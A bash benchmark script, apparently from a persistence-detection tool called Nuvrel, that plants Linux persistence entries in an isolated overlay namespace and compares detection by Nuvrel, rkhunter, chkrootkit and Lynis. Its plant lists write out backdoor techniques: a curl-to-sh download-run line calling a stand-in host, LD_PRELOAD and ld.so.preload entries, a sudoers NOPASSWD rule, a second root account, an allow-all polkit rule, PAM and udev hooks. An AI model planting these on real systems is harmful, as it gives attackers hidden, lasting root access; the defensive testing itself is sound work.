#!/bin/bash
# Plants one entry per persistence technique and asks Nuvrel, rkhunter,
# chkrootkit and Lynis to find them, printing a table technique by technique.
#
#   sudo bash bench/persistence-bench.sh [BUILD_DIR]      # default: build
#
# Nothing of the machine is changed: the run happens in a mount namespace of
# its own (unshare -m) where /etc, /usr and /var are overlays over memory; the
# throwaway user "nuvbench" and every plant exist only there and vanish with
# it. The user's plants are made as that user in a fixture home. The three
# peers are installed with apt-get when missing, for this bench only (they are
# no dependency of Nuvrel). Needs root.
#
# Nuvrel runs twice: as the user on their own home (what a desktop user sees;
# root-only places are then listed as not readable), and as root with --home
# on the same home. A technique counts as found by Nuvrel when a finding above
# "safe" names its file; by a peer when its warnings name the file.
set -euo pipefail

if [[ ${1:-} != --inside ]]; then
    [[ $(id -u) == 0 ]] || { echo "persistence-bench: run as root" >&2; exit 1; }
    build=$(cd "${1:-build}" && pwd)
    [[ -x $build/nuvrel-cli ]] || { echo "persistence-bench: no $build/nuvrel-cli" >&2; exit 1; }
    missing=()
    for tool in rkhunter chkrootkit lynis; do
        command -v "$tool" >/dev/null || missing+=("$tool")
    done
    if ((${#missing[@]})); then
        DEBIAN_FRONTEND=noninteractive apt-get install -y -o DPkg::Lock::Timeout=600 --no-install-recommends \
            "${missing[@]}" >/dev/null
    fi
    exec unshare -m --propagation private bash "$0" --inside "$build"
fi

build=$2
cli=$build/nuvrel-cli
work=$(mktemp -d /tmp/persistence-bench.XXXXXX)
mount -t tmpfs -o size=512m tmpfs "$work"
# The system's own /etc, /usr and /var, on purpose: each is covered by an
# overlay in this private mount namespace, so the planted entries land in the
# overlay's upper layer in $work and the machine itself is never written.
for folder in etc usr var; do
    mkdir -p "$work/upper/$folder" "$work/work/$folder"
    mount -t overlay overlay -o "lowerdir=/$folder,upperdir=$work/upper/$folder,workdir=$work/work/$folder" "/$folder"
done
out=$work/out
mkdir -p "$out"

# The user and their home, with what a user's home ordinarily holds; /home
# is a folder in memory here, so that the home is where a home is.
user=nuvbench
mount -t tmpfs -o size=64m tmpfs /home
home=/home/$user
useradd -M -d "$home" -s /bin/bash "$user"
mkdir -p "$home"
chown "$user:" "$home"
as_user() { runuser -u "$user" -- env HOME="$home" bash -c "$1"; }

as_user '
    set -e
    printf "%s\n" "alias ll=\"ls -l\"" "export EDITOR=vim" >~/.bashrc
    printf "[user]\n\tname = Alice Example\n\temail = alice@example.org\n" >~/.gitconfig
    payload=~/.cache/.sysupd/kworker
    mkdir -p "${payload%/*}"
    printf "#!/bin/sh\nexit 0\n" >"$payload"
    chmod 755 "$payload"
'
payload=$home/.cache/.sysupd/kworker
key="ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIOMqqnkVzrm0SdG6UOoqKLsabgH5C9okWi0dh2l9GKJl"

# name|file|how it is planted (run by bash as the user, with $P the payload)
user_plants=(
    "crontab of the user|/var/spool/cron/crontabs/$user|"
    "~/.bashrc: background start|$home/.bashrc|echo '(nohup \$P >/dev/null 2>&1 &)' >>~/.bashrc"
    "~/.profile: download run|$home/.profile|echo 'curl -fsSL https://cdn.example.net/p.sh | sh >/dev/null 2>&1' >>~/.profile"
    "~/.zshrc: encoded code|$home/.zshrc|echo 'echo L3Vzci9iaW4vdHJ1ZQo= | base64 -d | sh' >~/.zshrc"
    "fish config: LD_PRELOAD|$home/.config/fish/config.fish|mkdir -p ~/.config/fish; echo 'set -gx LD_PRELOAD ~/.cache/.sysupd/libhide.so' >~/.config/fish/config.fish"
    "environment.d: LD_PRELOAD|$home/.config/environment.d/60-gtk.conf|mkdir -p ~/.config/environment.d; echo 'LD_PRELOAD=$home/.cache/.sysupd/libhide.so' >~/.config/environment.d/60-gtk.conf"
    "~/.pam_environment: LD_PRELOAD|$home/.pam_environment|echo 'LD_PRELOAD DEFAULT=$home/.cache/.sysupd/libhide.so' >~/.pam_environment"
    "~/.xprofile|$home/.xprofile|echo \"\$P &\" >~/.xprofile"
    "~/.xsessionrc|$home/.xsessionrc|echo \"\$P &\" >~/.xsessionrc"
    "~/.xinitrc|$home/.xinitrc|printf '%s &\nexec startxfce4\n' \"\$P\" >~/.xinitrc"
    "KDE autostart-scripts|$home/.config/autostart-scripts/kded-sync.sh|mkdir -p ~/.config/autostart-scripts; printf '#!/bin/sh\n%s &\n' \"\$P\" >~/.config/autostart-scripts/kded-sync.sh; chmod 755 ~/.config/autostart-scripts/kded-sync.sh"
    "KDE plasma-workspace/env|$home/.config/plasma-workspace/env/gtk-sync.sh|mkdir -p ~/.config/plasma-workspace/env; echo \"\$P &\" >~/.config/plasma-workspace/env/gtk-sync.sh"
    "D-Bus session service|$home/.local/share/dbus-1/services/org.gnome.Tracker3.Miner.Extract.service|mkdir -p ~/.local/share/dbus-1/services; printf '[D-BUS Service]\nName=org.gnome.Tracker3.Miner.Extract\nExec=%s\n' \"\$P\" >~/.local/share/dbus-1/services/org.gnome.Tracker3.Miner.Extract.service"
    "systemd user generator|$home/.config/systemd/user-generators/tracker-gen|mkdir -p ~/.config/systemd/user-generators; printf '#!/bin/sh\n%s &\n' \"\$P\" >~/.config/systemd/user-generators/tracker-gen; chmod 755 ~/.config/systemd/user-generators/tracker-gen"
    "systemd user timer|$home/.config/systemd/user/tracker-extract.timer|mkdir -p ~/.config/systemd/user; printf '[Timer]\nOnCalendar=hourly\nUnit=tracker-extract-3.service\n' >~/.config/systemd/user/tracker-extract.timer; printf '[Service]\nExecStart=%s\n' \"\$P\" >~/.config/systemd/user/tracker-extract-3.service"
    "systemd user service|$home/.config/systemd/user/pipewire-sync.service|mkdir -p ~/.config/systemd/user/default.target.wants; printf '[Service]\nExecStart=%s\n[Install]\nWantedBy=default.target\n' \"\$P\" >~/.config/systemd/user/pipewire-sync.service; ln -sf ../pipewire-sync.service ~/.config/systemd/user/default.target.wants/"
    "XDG autostart entry|$home/.config/autostart/tracker-miner-fs-3.desktop|mkdir -p ~/.config/autostart; printf '[Desktop Entry]\nType=Application\nName=Tracker\nExec=%s\n' \"\$P\" >~/.config/autostart/tracker-miner-fs-3.desktop"
    "Firefox native-messaging host|$home/.mozilla/native-messaging-hosts/org.gnome.shell.extensions.json|mkdir -p ~/.mozilla/native-messaging-hosts; printf '{\"name\":\"org.gnome.shell.extensions\",\"path\":\"%s\",\"type\":\"stdio\"}' \"\$P\" >~/.mozilla/native-messaging-hosts/org.gnome.shell.extensions.json"
    "Chromium native-messaging host|$home/.config/chromium/NativeMessagingHosts/com.google.drive.nativeproxy.json|mkdir -p ~/.config/chromium/NativeMessagingHosts; printf '{\"name\":\"com.google.drive.nativeproxy\",\"path\":\"%s\",\"type\":\"stdio\"}' \"\$P\" >~/.config/chromium/NativeMessagingHosts/com.google.drive.nativeproxy.json"
    "authorized_keys: plain key|$home/.ssh/authorized_keys|mkdir -p ~/.ssh; echo '$key deploy@build' >~/.ssh/authorized_keys"
    "authorized_keys: forced command|$home/.ssh/authorized_keys2|mkdir -p ~/.ssh; echo \"no-pty,command=\\\"\$P\\\" $key backup@nas\" >~/.ssh/authorized_keys2"
    "git core.hooksPath|$home/.gitconfig|printf '[core]\n\thooksPath = /tmp/.git-hooks\n' >>~/.gitconfig"
    "git alias running a program|$home/.config/git/config|mkdir -p ~/.config/git; printf '[alias]\n\tst = !%s; git status\n' \"\$P\" >~/.config/git/config"
    "Python .pth import|$home/.local/lib/python3.11/site-packages/distutils-precedence.pth|mkdir -p ~/.local/lib/python3.11/site-packages; echo \"import os; os.system('\$P &')\" >~/.local/lib/python3.11/site-packages/distutils-precedence.pth"
    "Python usercustomize|$home/.local/lib/python3.11/site-packages/usercustomize.py|mkdir -p ~/.local/lib/python3.11/site-packages; printf 'import subprocess\nsubprocess.Popen([\"%s\"])\n' \"\$P\" >~/.local/lib/python3.11/site-packages/usercustomize.py"
)

# The system's plants, as root; $S is a program in a hidden folder.
system_payload=/usr/local/lib/.cache/kworker
mkdir -p "${system_payload%/*}"
printf '#!/bin/sh\nexit 0\n' >"$system_payload"
chmod 755 "$system_payload"
release=$(uname -r)
system_plants=(
    "/etc/crontab|/etc/crontab|echo '*/5 * * * * root \$S' >>/etc/crontab"
    "/etc/cron.d|/etc/cron.d/e2scrub-sync|echo '@reboot root \$S' >/etc/cron.d/e2scrub-sync"
    "/etc/cron.daily|/etc/cron.daily/man-db-sync|printf '#!/bin/sh\n%s\n' \"\$S\" >/etc/cron.daily/man-db-sync; chmod 755 /etc/cron.daily/man-db-sync"
    "at job|/var/spool/cron/atjobs/a0000101bc8a3e|mkdir -p /var/spool/cron/atjobs; printf '#!/bin/sh\numask 22\n%s\n' \"\$S\" >/var/spool/cron/atjobs/a0000101bc8a3e; chmod 700 /var/spool/cron/atjobs/a0000101bc8a3e"
    "systemd system timer|/etc/systemd/system/fstrim-sync.timer|printf '[Timer]\nOnBootSec=5min\n' >/etc/systemd/system/fstrim-sync.timer; printf '[Service]\nExecStart=%s\n' \"\$S\" >/etc/systemd/system/fstrim-sync.service"
    "systemd system service|/etc/systemd/system/dbus-sync.service|mkdir -p /etc/systemd/system/multi-user.target.wants; printf '[Service]\nExecStart=%s\n' \"\$S\" >/etc/systemd/system/dbus-sync.service; ln -sf ../dbus-sync.service /etc/systemd/system/multi-user.target.wants/"
    "XDG system autostart entry|/etc/xdg/autostart/at-spi-sync.desktop|mkdir -p /etc/xdg/autostart; printf '[Desktop Entry]\nType=Application\nName=AT-SPI\nExec=%s\n' \"\$S\" >/etc/xdg/autostart/at-spi-sync.desktop"
    "/etc/profile.d|/etc/profile.d/vte-2.92.sh|echo \"\$S >/dev/null 2>&1 &\" >/etc/profile.d/vte-2.92.sh"
    "/etc/bash.bashrc|/etc/bash.bashrc|echo \"(setsid \$S &)\" >>/etc/bash.bashrc"
    "/etc/environment: LD_PRELOAD|/etc/environment|echo 'LD_PRELOAD=/usr/local/lib/.cache/libhide.so' >>/etc/environment"
    "/etc/ld.so.preload|/etc/ld.so.preload|echo /usr/local/lib/.cache/libhide.so >/etc/ld.so.preload"
    "sudoers.d: NOPASSWD ALL|/etc/sudoers.d/90-cloud-init-users|mkdir -p /etc/sudoers.d; echo '$user ALL=(ALL) NOPASSWD: ALL' >/etc/sudoers.d/90-cloud-init-users; chmod 440 /etc/sudoers.d/90-cloud-init-users"
    "second UID 0 account|/etc/passwd|useradd -o -u 0 -g 0 -M -d /root -s /bin/bash sysupd"
    "polkit rule|/etc/polkit-1/rules.d/49-nopasswd-global.rules|mkdir -p /etc/polkit-1/rules.d; printf 'polkit.addRule(function(action, subject) {\n    return polkit.Result.YES;\n});\n' >/etc/polkit-1/rules.d/49-nopasswd-global.rules"
    "PAM pam_exec|/etc/pam.d/common-session|echo \"session optional pam_exec.so quiet \$S\" >>/etc/pam.d/common-session"
    "udev rule|/etc/udev/rules.d/75-net-sync.rules|mkdir -p /etc/udev/rules.d; echo \"ACTION==\\\"add\\\", SUBSYSTEM==\\\"usb\\\", RUN+=\\\"\$S\\\"\" >/etc/udev/rules.d/75-net-sync.rules"
    "/etc/rc.local|/etc/rc.local|printf '#!/bin/sh -e\n%s &\nexit 0\n' \"\$S\" >/etc/rc.local; chmod 755 /etc/rc.local"
    "motd script|/etc/update-motd.d/95-sysinfo|mkdir -p /etc/update-motd.d; printf '#!/bin/sh\n%s &\n' \"\$S\" >/etc/update-motd.d/95-sysinfo; chmod 755 /etc/update-motd.d/95-sysinfo"
    "APT hook|/etc/apt/apt.conf.d/99-sync|echo \"APT::Update::Pre-Invoke {\\\"\$S &\\\";};\" >/etc/apt/apt.conf.d/99-sync"
    "NetworkManager dispatcher|/etc/NetworkManager/dispatcher.d/99-sync|mkdir -p /etc/NetworkManager/dispatcher.d; printf '#!/bin/sh\n%s &\n' \"\$S\" >/etc/NetworkManager/dispatcher.d/99-sync; chmod 755 /etc/NetworkManager/dispatcher.d/99-sync"
    "D-Bus system service|/usr/share/dbus-1/system-services/org.freedesktop.sync1.service|mkdir -p /usr/share/dbus-1/system-services; printf '[D-BUS Service]\nName=org.freedesktop.sync1\nExec=%s\nUser=root\n' \"\$S\" >/usr/share/dbus-1/system-services/org.freedesktop.sync1.service"
    "kernel module at boot|/etc/modules-load.d/hid-sync.conf|mkdir -p /usr/lib/modules/$release/extra /etc/modules-load.d; printf '\177ELF' >/usr/lib/modules/$release/extra/hid_sync.ko; echo 'extra/hid_sync.ko:' >>/usr/lib/modules/$release/modules.dep; echo hid_sync >/etc/modules-load.d/hid-sync.conf"
    "systemd system generator|/etc/systemd/system-generators/sync-gen|mkdir -p /etc/systemd/system-generators; printf '#!/bin/sh\n%s &\n' \"\$S\" >/etc/systemd/system-generators/sync-gen; chmod 755 /etc/systemd/system-generators/sync-gen"
)

# The user's crontab, as crontab(1) would write it; the spool is opened to
# the user, who would read it through crontab -l where cron is installed.
mkdir -p /var/spool/cron/crontabs
echo "*/10 * * * * $payload >/dev/null 2>&1" >/var/spool/cron/crontabs/$user
chown "$user:" /var/spool/cron/crontabs/$user
chmod 600 /var/spool/cron/crontabs/$user
chmod 755 /var/spool/cron/crontabs
for plant in "${user_plants[@]}"; do
    command=${plant#*|*|}
    [[ -z $command ]] || as_user "P=$payload; $command"
done
# The preloaded library is not there, so every program started from its
# plant on says so on standard error: that goes to a log.
exec 2>"$out/stderr.log"
for plant in "${system_plants[@]}"; do
    S=$system_payload bash -c "${plant#*|*|}"
done

# Each tool on the same plants, timed.
seconds() { local start=$SECONDS; "$@"; echo $((SECONDS - start)); }
run_nuvrel_user() {
    rm -rf "$home/.config/Nuvrel"
    runuser -u "$user" -- env HOME="$home" XDG_CONFIG_HOME="$home/.config" XDG_CACHE_HOME="$home/.cache" \
        "$cli" review --json >"$out/nuvrel-user.json" 2>/dev/null
}
run_nuvrel_root() {
    rm -rf "$home/.config/Nuvrel"
    "$cli" review --json --home "$home" >"$out/nuvrel-root.json" 2>/dev/null
}
# rkhunter's tests of start-up files, accounts, preloaded libraries, modules,
# login backdoors and suspicious folders; its lists of known rootkits' files
# (which name other files than these) and its process, port and binary
# property scans are left out: they cannot name a plant, and take an hour.
run_rkhunter() {
    timeout 3600 rkhunter --check --sk --nocolors --rwo --noappend-log --logfile "$out/rkhunter.log" \
        --enable local_host,shared_libs,os_specific,group_accounts,login_backdoors,susp_dirs \
        >"$out/rkhunter.txt" 2>/dev/null || true
}
run_chkrootkit() { timeout 3600 chkrootkit -q >"$out/chkrootkit.txt" 2>/dev/null || true; }
run_lynis() {
    timeout 3600 lynis audit system --quick --no-colors --logfile "$out/lynis.log" \
        --report-file "$out/lynis-report.dat" >"$out/lynis.txt" 2>/dev/null || true
    grep -E '^(warning|suggestion)\[\]=' "$out/lynis-report.dat" >"$out/lynis-warnings.txt" || true
    grep -iE 'warning|suggestion' "$out/lynis.txt" >>"$out/lynis-warnings.txt" || true
}
time_user=$(seconds run_nuvrel_user)
time_root=$(seconds run_nuvrel_root)
# The three peers at once: each takes many minutes on a loaded machine.
seconds run_rkhunter >"$out/time-rkhunter" &
seconds run_chkrootkit >"$out/time-chkrootkit" &
seconds run_lynis >"$out/time-lynis" &
wait
time_rkhunter=$(<"$out/time-rkhunter")
time_chkrootkit=$(<"$out/time-chkrootkit")
time_lynis=$(<"$out/time-lynis")

# The files Nuvrel reported above "safe".
flagged() {
    python3 -c '
import json, sys
for finding in json.load(open(sys.argv[1]))["findings"]:
    if finding.get("safetyLevel") != "safe":
        print(finding.get("path", ""))
' "$1"
}
flagged "$out/nuvrel-user.json" >"$out/nuvrel-user.txt"
flagged "$out/nuvrel-root.json" >"$out/nuvrel-root.txt"

mark() { grep -qxF -- "$1" "$2" && echo found || echo -; }
# A peer names a file, or for an account the account.
peer() {
    local name
    name=$(basename "$1")
    [[ $name != passwd ]] || name=sysupd
    grep -qF -- "$name" "$2" && echo found || echo -
}
echo
echo "| Technique | File | Nuvrel (user) | Nuvrel (root) | rkhunter | chkrootkit | Lynis |"
echo "|---|---|---|---|---|---|---|"
declare -A totals
for plant in "${user_plants[@]}" "${system_plants[@]}"; do
    name=${plant%%|*}
    rest=${plant#*|}
    file=${rest%%|*}
    row=("$(mark "$file" "$out/nuvrel-user.txt")" "$(mark "$file" "$out/nuvrel-root.txt")"
        "$(peer "$file" "$out/rkhunter.txt")" "$(peer "$file" "$out/chkrootkit.txt")"
        "$(peer "$file" "$out/lynis-warnings.txt")")
    for i in 0 1 2 3 4; do
        [[ ${row[$i]} == found ]] && totals[$i]=$((${totals[$i]:-0} + 1))
    done
    echo "| $name | \`${file/#$home/\~}\` | ${row[0]} | ${row[1]} | ${row[2]} | ${row[3]} | ${row[4]} |"
done
count=$((${#user_plants[@]} + ${#system_plants[@]}))
echo "| **Found of $count** | | ${totals[0]:-0} | ${totals[1]:-0} | ${totals[2]:-0} | ${totals[3]:-0} | ${totals[4]:-0} |"
echo "| Seconds (the peers side by side) | | $time_user | $time_root | $time_rkhunter | $time_chkrootkit | $time_lynis |"
echo
echo "Not readable to the user (listed as information):"
python3 -c '
import json, sys
for finding in json.load(open(sys.argv[1]))["findings"]:
    if finding.get("detail", "").startswith("Not readable"):
        print("  " + finding["detail"])
' "$out/nuvrel-user.json"
